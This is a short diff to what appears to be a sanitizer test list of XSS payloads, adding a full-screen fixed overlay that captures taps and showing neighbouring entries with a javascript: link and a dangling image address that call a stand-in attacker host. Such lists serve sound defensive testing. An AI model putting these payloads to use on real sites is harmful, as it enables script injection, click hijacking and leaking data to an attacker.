@@ -208,6 +208,12 @@ export const XSS_PAYLOADS: readonly XssPayload[] = [
     html: `<a href="javascript:${run(42)}" ping="${evil('ping')}">点我42</a>`,
   },
   {
+    id: 44,
+    name: 'a fixed layer over the whole screen',
+    // would lie over the app's own bar and buttons and take their taps; no tap target of its own
+    html: `<div data-xss-layer style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;opacity:0.9">伪装层44</div>`,
+  },
+  {
     id: 43,
     name: 'dangling image address',
     html: `<img src="${evil('log?')}`,
